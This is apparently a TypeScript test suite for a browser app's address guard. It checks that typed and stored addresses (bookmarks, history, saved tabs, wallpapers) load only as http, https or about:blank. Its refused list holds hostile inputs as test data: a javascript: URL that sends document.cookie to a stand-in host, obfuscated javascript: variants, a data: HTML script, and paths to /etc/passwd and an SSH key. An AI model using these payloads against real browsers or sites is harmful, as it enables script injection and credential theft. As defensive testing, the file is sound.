// Which addresses may load in a tab: typed text and every address taken from stored data
// (favourites, top sites, bookmarks, the reading list, the history, saved tabs, wallpapers).
import assert from 'node:assert/strict';
import { describe, it } from 'node:test';
import { currentTarget, openEntry, type EntryKind } from '../../src/browser/saved_pages.ts';
import { getBackground, openInCurrentTab } from '../../src/browser/start_page.ts';
import { TabSwitcher } from '../../src/browser/tab_switcher.ts';
import { addressForText, isAddressText, typedAddress } from '../../src/browser/typed_address.ts';
import { searchEngines } from '../../src/config.ts';
import { setLogSink } from '../../src/platform/log.ts';
import { MemoryStore } from '../../src/storage/memory_store.ts';
import { loadableAddress } from '../../src/util/uri.ts';
import { settle } from './fake_clock.ts';
import { addTab, setup } from './browser_screen_fixture.ts';
import { savedState, setup as savedSetup, watch } from './persistence_fixture.ts';

setLogSink(() => {});

/** Addresses that must never load from typed or stored text, each in the forms that slip past a plain test. */
const refused: string[] = [
  "javascript:fetch('http://127.0.0.1:9/x?'+document.cookie)",
  'JAVASCRIPT:alert("http")',
  'JavaScript:alert(1)//http',
  'javascript:/*http*/alert(1)',
  'javascript://http://a.example/%0aalert(1)',
  '\u0001javascript:alert("http")',
  '\u0000\u001f javascript:alert("http")',
  'javascript:alert("http")\u0000',
  'java\tscript:alert("http")',
  'java\nscript:alert("http")',
  'j\ra\tv\na\tscript:alert("http")',
  'data:text/html,<script>alert("http")</script>',
  'DATA:text/html;base64,aHR0cA==',
  'file:///etc/passwd?http',
  'FILE:///etc/passwd#http',
  'view-source:http://a.example/',
  'blob:http://a.example/6b1c4f',
  'vbscript:msgbox("http")',
  'about:config?http',
  'about:blank#http',
  'chrome://settings/http',
  'webkit-http:x',
  'unknown-scheme:http',
  'httpx://a.example/',
  'https\u200b://a.example/',
  '\u00a0https://a.example/',
  '//http.example/',
  'http//a.example/',
];

describe('loadableAddress: the one guard', () => {
  // Each row pairs raw text with the address it must become. Schemes match in any letter case, yet
  // an http or https address keeps its spelling, even 'https:a.example' without slashes, while
  // about:blank comes back in lower case.
  const loads: [string, string][] = [
    ['https://a.example/p?q=1#f', 'https://a.example/p?q=1#f'],
    ['http://127.0.0.1:8000/', 'http://127.0.0.1:8000/'],
    ['HTTPS://A.EXAMPLE/', 'HTTPS://A.EXAMPLE/'],
    ['HtTp://a.example/', 'HtTp://a.example/'],
    ['https:a.example', 'https:a.example'],
    // Cut and taken out as a URL parser does: what is loaded is what was checked.
    ['  https://a.example/ \n', 'https://a.example/'],
    ['\u0000\u0008https://a.example/\u001f', 'https://a.example/'],
    ['ht\ttp://a.example/\n', 'http://a.example/'],
    ['h\nt\rtps://a.example/', 'https://a.example/'],
    ['about:blank', 'about:blank'],
    ['ABOUT:BLANK', 'about:blank'],
    [' about:blank\t', 'about:blank'],
  ];
  for (const [text, address] of loads) {
    // JSON.stringify writes control characters as escapes, so rows that differ only in these can
    // be told apart by name.
    it(`${JSON.stringify(text)} loads as ${address}`, () => assert.equal(loadableAddress(text), address));
  }

  it('refuses every other scheme, however it is cased, commented, padded or split', () => {
    for (const text of refused) assert.equal(loadableAddress(text), null, JSON.stringify(text));
    // Text without a scheme is refused, not completed with https, and 'localhost:8080/a' reads as
    // an address whose scheme is localhost.
    for (const text of ['', null, undefined, 'example.com', 'localhost:8080/a', 'a b']) {
      assert.equal(loadableAddress(text), null, JSON.stringify(text));
    }
  });
});

describe('typed text', () => {
  it('only an http or https address with "http" in it and no white space loads, or about:blank', () => {
    const cases: [string, string | null][] = [
      ['https://a.example/', 'https://a.example/'],
      ['http://a.example/x?u=javascript:alert(1)', 'http://a.example/x?u=javascript:alert(1)'],
      ['\u0001https://a.example/', 'https://a.example/'],
      ['about:blank', 'about:blank'],
      // A phrase or a word that merely holds the letters is searched for: it names no web address.
      ['thehttpguide', null],
      ['www.example.com/http', null],
      ['localhost:8080/http', null],
      // The bare domain and white space rules stay; blanks around a pasted address are cut.
      ['example.com', null],
      ['what is http', null],
      ['https://a.example/ x', null],
      [' https://a.example/\n', 'https://a.example/'],
      // Without "http" typed, an upper-case address is searched for, as any text without it.
      ['HTTPS://A.EXAMPLE/', null],
    ];
    for (const [text, address] of cases) assert.equal(typedAddress(text), address, JSON.stringify(text));
    // Both functions run over the same list, because a caller that asks isAddressText must get an
    // answer that agrees with typedAddress.
    for (const text of refused) {
      assert.equal(typedAddress(text), null, JSON.stringify(text));
      assert.equal(isAddressText(text), false, JSON.stringify(text));
    }
  });

  it('a refused address is searched for, its whole text one query value', async () => {
    // A list of one engine, picked by the index 0 that the last argument supplies, keeps the
    // expected address independent of the configured engines.
    const engines = ['https://s.example/?q='];
    const text = "javascript:fetch('http://127.0.0.1:9/x?'+document.cookie)";
    assert.equal(
      await addressForText(text, engines, async () => 0),
      "https://s.example/?q=javascript%3Afetch('http%3A%2F%2F127.0.0.1%3A9%2Fx%3F'%2Bdocument.cookie)",
    );
    // The tab is taken out only to judge the address. The search gets the text as it was typed,
    // with the tab encoded as %09.
    assert.equal(
      await addressForText('java\tscript:alert(1)', engines, async () => 0),
      `${engines[0]}java%09script%3Aalert(1)`,
    );
  });
});

describe('addresses from stored data', () => {
  const javascript = "javascript:fetch('http://127.0.0.1:9/x?'+document.cookie)";
  const google = searchEngines[0]!;
  // The expected search address: the prefix of engine 0, which stored() puts in the store, and the
  // whole stored text as one encoded value.
  const search = (text: string) => `${google}${encodeURIComponent(text)}`;

  /** Each way a stored address is opened, in a tab on its start page with a fake view. */
  const paths: [string, (address: string) => void][] = [
    ['favourite or top-site tile', (a) => void openInCurrentTab(stored().browserModel, a)],
    ...(['bookmark', 'reading', 'history'] as EntryKind[]).map((kind): [string, (address: string) => void] => [
      `${kind} entry`,
      (a) => {
        // A new state for each opening, so the entry lands in a tab with no earlier calls.
        const { browserModel } = stored();
        openEntry(browserModel, currentTarget(browserModel), a, kind);
      },
    ]),
  ];
  // The tab made by the latest stored() call, kept here because the openers return nothing. They
  // touch it only when a test runs, so it may be declared after them.
  let last: ReturnType<typeof addTab> | null = null;
  // Returns the new state and, as a side effect, points last at its only tab.
  function stored() {
    const ctx = setup({ store: new MemoryStore([['search', 0]]) });
    last = addTab(ctx.browserModel, { url: 'about:blank', gotowebpage: false });
    return ctx;
  }

  for (const [name, open] of paths) {
    it(`a ${name}: a web address loads as it is, any other is searched for, never run`, async () => {
      const cases: [string, string][] = [
        ['https://a.example/p', 'https://a.example/p'],
        [' http://a.example/\n', 'http://a.example/'],
        [javascript, search(javascript)],
        ['JAVASCRIPT:alert(1)', search('JAVASCRIPT:alert(1)')],
        ['java\tscript:alert(1)', search('java\tscript:alert(1)')],
        ['data:text/html,<script>x</script>', search('data:text/html,<script>x</script>')],
        ['file:///etc/passwd', search('file:///etc/passwd')],
      ];
      for (const [address, loaded] of cases) {
        open(address);
        // The opener gives nothing to await, so the engine lookup and the load are given time to
        // finish before the calls are read.
        await settle();
        // Each case has its own tab, so exactly one load is expected, not a list that grows from
        // case to case.
        assert.deepEqual(last!.c.calls, [`load ${loaded}`], JSON.stringify(address));
        // The start page gives way in both outcomes, whether the address was loaded or turned into
        // a search.
        assert.equal(last!.tab.webViewModel.gotowebpage, true);
      }
    });
  }

  it('a wallpaper address that is no web address shows no wallpaper, on the start page or the switcher', async () => {
    for (const [address, shown] of [
      ['https://127.0.0.1/wall.jpg', 'https://127.0.0.1/wall.jpg'],
      ['javascript:alert(1)', ''],
      ['file:///home/ann/.ssh/id_rsa', ''],
      ['Data:image/png;base64,AAAA', ''],
    ]) {
      // The address goes under two keys because the start page and the switcher each have their
      // own wallpaper. The set-up must come before both reads: the start page's getBackground()
      // takes no state and depends on the store put in place here.
      const { state, clock } = setup({
        store: new MemoryStore([
          ['background', address!],
          ['backgroundTab', address!],
        ]),
      });
      assert.equal(await getBackground(), shown, address);
      assert.equal(await new TabSwitcher(state, clock).getBackground(), shown, address);
    }
  });

  it('a saved tab that may not load comes back as a start page in its place; the others as saved', async () => {
    // Tabs 1 and 2 hold refused addresses. Tab 1 also has a title, a picture and the private flag,
    // to show which of these survive; tab 2 has a leading blank and a capital F, to show that the
    // guard's reading applies to saved tabs too.
    const saved = [
      { tabIndex: 0, url: 'https://a.example/', title: 'A' },
      { tabIndex: 1, url: javascript, title: 'Script', gotowebpage: true, file: 'thumb', isIncognitoMode: true },
      { tabIndex: 2, url: ' File:///etc/passwd', gotowebpage: true },
      { tabIndex: 3, url: 'about:blank', gotowebpage: false },
      { tabIndex: 4, url: 'http://b.example/', gotowebpage: true },
    ];
    // The refused tab 1 is also the current one, so the replacement has to reach the shared model
    // as well as the tab's own.
    const { model, shared, store, clock } = savedSetup(savedState(saved, { currentTabIndex: 1 }));
    watch(model, shared);
    await model.restore();
    // Positions are compared along with the fields: dropping a refused tab instead of replacing it
    // would shift those behind it and leave currentTabIndex on another page. Tab 1 loses its title
    // and picture but stays private.
    assert.deepEqual(
      model.webViewTabs.map((t) => {
        const m = t.webViewModel;
        return [m.tabIndex, m.url, m.gotowebpage, m.title, m.file, m.isIncognitoMode];
      }),
      [
        [0, 'https://a.example/', false, 'A', null, false],
        [1, 'about:blank', false, null, null, true],
        [2, 'about:blank', false, null, null, false],
        [3, 'about:blank', false, null, null, false],
        [4, 'http://b.example/', true, null, null, false],
      ],
    );
    assert.equal(model.currentTabIndex, 1);
    assert.equal(shared.url, 'about:blank', 'the shown tab is a start page');
    // The file is written again without the address, and reads back whole.
    await clock.advance(1000);
    // The clock has moved on so that a delayed save can start; flush() then waits for the writing,
    // and reading the store sooner could find the old text.
    await model.flush();
    const text = store.getString('browser')!;
    // The raw text is searched, so a refused address left in any field would be found, not just
    // one in url.
    assert.ok(!text.includes('javascript') && !text.includes('passwd'), text);
    // Parsing shows that the text is whole JSON, and the count that the two replaced tabs were
    // saved along with the other three.
    assert.equal(JSON.parse(text).webViewTabs.length, 5);
  });
});
